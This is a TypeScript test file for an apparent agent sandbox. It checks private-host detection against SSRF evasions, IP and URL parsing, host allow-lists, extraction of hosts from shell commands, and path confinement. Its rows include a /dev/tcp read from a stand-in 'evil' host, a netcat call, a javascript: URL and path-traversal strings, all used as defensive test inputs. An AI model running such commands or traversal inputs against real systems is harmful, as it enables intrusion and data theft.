/*
 * Checks, row by row, how web addresses, IP literals, host names, shell command lines and agent
 * paths are read as plain text. The parsers come into play twice: directly, where unreadable text
 * must give null, and through isPrivateHost, which turns that null into true. The path rows build
 * on each other in the same way, since rootOfPath first resolves its path against the own folder.
 * Rows share no mutable state, so they can be added or reordered freely, but a changed expectation
 * changes what counts as private, allowed or inside a folder.
 */
import { describe, expect, it } from "vitest";
import {
  isOkHost,
  isPrivateAddress,
  isPrivateHost,
  normalizeHost,
  parseIpv4,
  parseIpv6,
  parseOpenTarget,
  parseWebUrl,
} from "./addresses";
import { globBaseDir, resolveAgentPath, rootOfPath } from "./agent-paths";
import { hostsInCommand } from "./command-hosts";

describe("isPrivateHost", () => {
  const rows: [string, boolean][] = [
    ["localhost", true],
    ["printer.local", true],
    ["intranet", true],
    ["service.internal", true],
    ["metadata.google.internal", true],
    ["999.1.1.1", true],
    ["host.123", true],
    ["0x7f000001", true],
    ["2130706433", true],
    ["017700000001", true],
    ["127.1", true],
    ["0x7f.1", true],
    ["10.1", true],
    ["8.8.8.8", false],
    ["example.com", false],
    ["EXAMPLE.COM.", false],
    ["[::1]", true],
    ["::ffff:127.0.0.1", true],
    ["64:ff9b::a00:1", true],
    ["64:ff9b::808:808", false],
    ["64:ff9b:1::1", true],
    ["2002:a00:1::", true],
    ["2002:808:808::", false],
    ["fe80::1%eth0", true],
    ["2001:db8::1", true],
    ["2606:4700::1111", false],
    ["1:2:3", true],
    ["198.18.0.5", true],
    ["255.255.255.255", true],
    ["224.0.0.1", true],
    ["100.64.0.1", true],
    ["foo.nip.io", true],
    ["", true],
  ];
  it.each(rows)("%j private: %s", (host, privateOne) => expect(isPrivateHost(host)).toBe(privateOne));

  it("spares the benchmark range only for resolved addresses", () => {
    expect(isPrivateAddress("198.18.0.5")).toBe(true);
    expect(isPrivateAddress("198.18.0.5", { resolved: true })).toBe(false);
    // The mapped form passes only if isPrivateIpv6 hands the resolved flag on to the IPv4 range
    // check.
    expect(isPrivateAddress("::ffff:198.18.0.5", { resolved: true })).toBe(false);
    // Unlike isPrivateHost, this form answers false for text that is no address, so the two are
    // not interchangeable for host names.
    expect(isPrivateAddress("example.com")).toBe(false);
  });
});

describe("IP parsing", () => {
  // The last part fills all bytes the earlier parts leave: "10.1" is 10 * 256^3 + 1 = 0x0a000001.
  // A leading zero means octal, so "08" has no valid reading, and 4294967296 is 2^32, one past the
  // largest address.
  const v4: [string, number | null][] = [
    ["127.0.0.1", 0x7f000001],
    ["0x7f000001", 0x7f000001],
    ["2130706433", 0x7f000001],
    ["017700000001", 0x7f000001],
    ["127.1", 0x7f000001],
    ["10.1", 0x0a000001],
    ["1.2.3.4.", 0x01020304],
    ["0x", 0],
    ["08", null],
    ["1..2", null],
    ["256.1.1.1", null],
    ["1.2.3.256", null],
    ["1.2.3.4.5", null],
    ["4294967296", null],
  ];
  it.each(v4)("parseIpv4 %j", (text, n) => expect(parseIpv4(text)).toBe(n));

  const v6: [string, number[] | null][] = [
    ["::1", [0, 0, 0, 0, 0, 0, 0, 1]],
    ["[::ffff:127.0.0.1]", [0, 0, 0, 0, 0, 0xffff, 0x7f00, 1]],
    ["fe80::1%eth0", [0xfe80, 0, 0, 0, 0, 0, 0, 1]],
    ["1:2:3:4:5:6:7:8", [1, 2, 3, 4, 5, 6, 7, 8]],
    ["1:2:3", null],
    ["1::2::3", null],
    ["1:2:3:4::5:6:7:8", null],
    ["::ffff:1.2.3.300", null],
    ["12345::", null],
  ];
  it.each(v6)("parseIpv6 %j", (text, groups) => expect(parseIpv6(text)).toEqual(groups));
});

describe("web addresses", () => {
  it("parses only http and https", () => {
    // The trailing dot stays in url but is dropped from host, so comparing by one or the other can
    // give different answers.
    expect(parseWebUrl(" https://Example.COM./a#x ")).toEqual({
      url: "https://example.com./a#x",
      host: "example.com",
    });
    expect(parseWebUrl("ftp://example.com/")).toBeNull();
    expect(parseWebUrl("example.com")).toBeNull();
    expect(normalizeHost(" [::1] ")).toBe("::1");
  });

  // "localhost:8080/x" also looks like a scheme followed by a colon; the digits after the colon
  // mark it as host and port.
  const open: [string, string | null][] = [
    ["example.com/x", "https://example.com/x"],
    ["//example.com", "https://example.com/"],
    ["localhost:8080/x", "https://localhost:8080/x"],
    ["http://a.com", "http://a.com/"],
    ["javascript:alert(1)", null],
    ["", null],
  ];
  it.each(open)("parseOpenTarget %j", (text, url) => expect(parseOpenTarget(text)?.url ?? null).toBe(url));
});

describe("isOkHost", () => {
  // isOkHost normalises the list entries but not the address, so the address goes through
  // parseWebUrl first.
  const check = (address: string, list: string[]) => {
    const p = parseWebUrl(address);
    return !!p && isOkHost(p.url, p.host, list);
  };
  // The wildcard compares with a leading dot, which keeps badexample.com out of "*.example.com".
  // Entries that are empty once trimmed and stripped of "*." match nothing.
  const rows: [string, string[], boolean][] = [
    ["https://example.com/a", ["example.com"], true],
    ["https://www.example.com/a", ["example.com"], true],
    ["https://example.com/a", ["www.example.com"], true],
    ["https://docs.example.com/a", ["example.com"], false],
    ["https://docs.example.com/a", ["*.example.com"], true],
    ["https://example.com/a", ["*.example.com"], true],
    ["https://badexample.com/a", ["*.example.com"], false],
    ["https://example.com/a#top", ["https://example.com/a"], true],
    ["https://example.com/b", ["https://example.com/a"], false],
    ["https://example.com/", ["", "*.", "  "], false],
  ];
  it.each(rows)("%s with %j: %s", (address, list, ok) => expect(check(address, list)).toBe(ok));
});

describe("hostsInCommand", () => {
  const rows: [string, string[]][] = [
    ["curl -s https://api.example.com/v1?q=1 | jq .", ["api.example.com"]],
    ["scp a.txt deploy@build.example.org:/srv", ["build.example.org", "a.txt"]],
    ["cat < /dev/tcp/evil.example.net/80", ["evil.example.net"]],
    ["ping 10.5", ["10.0.0.5"]],
    ["nc 127.0.0.1 8080", ["127.0.0.1"]],
    ["curl http://[::1]:8080/", ["::1"]],
    ["curl localhost:3000", ["localhost"]],
    ["cat docs/notes.md", []],
    ["cat notes.md", ["notes.md"]],
    ["curl https://ex'am'ple.com/x", ["example.com"]],
    ["wget 例子.测试", ["xn--fsqu00a.xn--0zwm56d"]],
    ["'curl' \"https://q\\uote.example.com\"", ["quote.example.com"]],
  ];
  // arrayContaining ignores order and extra entries, so a row names only hosts that must be found;
  // the next test compares whole lists.
  it.each(rows)("%j names %j", (cmd, hosts) =>
    expect(hostsInCommand(cmd)).toEqual(expect.arrayContaining(hosts)),
  );

  it("takes a port alone as no host and keeps hosts distinct in order", () => {
    expect(hostsInCommand("python -m http.server 8080")).toEqual(["http.server"]);
    expect(hostsInCommand("curl a.example.com && curl https://a.example.com")).toEqual(["a.example.com"]);
  });
});

describe("agent paths", () => {
  // Going up from the root stays at the root, so "/../../etc" ends at "/etc". Only the drive
  // letter changes case; "Users/Me" keeps its own.
  const resolved: [string, string, string | null][] = [
    ["notes/a.md", "/w/own", "/w/own/notes/a.md"],
    ["../x/./y", "/w/own/", "/w/x/y"],
    ["/../../etc", "/w", "/etc"],
    ["C:\\Users\\Me\\a.txt", "/w", "c:/Users/Me/a.txt"],
    ["c:/Users/Me/a.txt", "/w", "c:/Users/Me/a.txt"],
    ["~/.zshrc", "/w", null],
    ["~", "/w", null],
    ["a\u0000b", "/w", null],
    ["", "/w", null],
    ["a.txt", "", null],
  ];
  it.each(resolved)("resolveAgentPath(%j, %j)", (path, base, out) =>
    expect(resolveAgentPath(path, base)).toBe(out),
  );

  const roots = { own: "/w/own", shared: "/w/shared" };
  // The folder is compared with a closing "/", so /w/ownx is not taken for /w/own. "../shared/b"
  // starts from own and lands in shared.
  const folders: [string, { own: string; shared: string }, string | null][] = [
    ["a.txt", roots, "own"],
    ["/w/own", roots, "own"],
    ["/w/ownx/a", roots, null],
    ["/w/shared/b", roots, "shared"],
    ["/W/own/a", roots, null],
    ["C:\\Work\\A.txt", { own: "c:/work", shared: "" }, "own"],
    ["../shared/b", roots, "shared"],
    ["~/x", roots, null],
  ];
  it.each(folders)("rootOfPath(%j)", (path, r, out) => expect(rootOfPath(path, r)).toBe(out));

  // The folder is cut after the last separator before the first wildcard and is not normalised:
  // backslashes and "~" come back as written.
  const globs: [string, string, string | null][] = [
    ["src/**/*.txt", "/w", "/w/src/"],
    ["*.md", "/w", "/w"],
    ["/abs/**/*.ts", "/w", "/abs/"],
    ["~/x/*.ts", "/w", "~/x/"],
    ["src/*/../../etc/*", "/w", null],
    ["a\\b\\*.c", "/w/", "/w/a\\b\\"],
  ];
  it.each(globs)("globBaseDir(%j, %j)", (pattern, dir, out) => expect(globBaseDir(pattern, dir)).toBe(out));
});
